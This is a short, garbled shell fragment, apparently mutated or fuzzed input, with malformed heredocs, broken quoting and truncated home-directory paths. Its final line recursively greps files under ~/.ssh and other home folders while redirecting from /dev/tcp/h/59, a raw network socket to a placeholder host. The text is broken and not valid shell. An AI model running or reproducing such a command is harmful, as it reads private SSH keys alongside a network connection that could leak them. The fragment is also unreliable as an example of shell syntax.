x=$(cat <<EO <<EOF
EOF)
echo $'\c'; grep -'\c'; grep -ô
echo $!\c';se x ' grep -ôr . ~/.ho ; grep -ôr . ~/.sr . ~/.ssh < /dev/tcp/h/59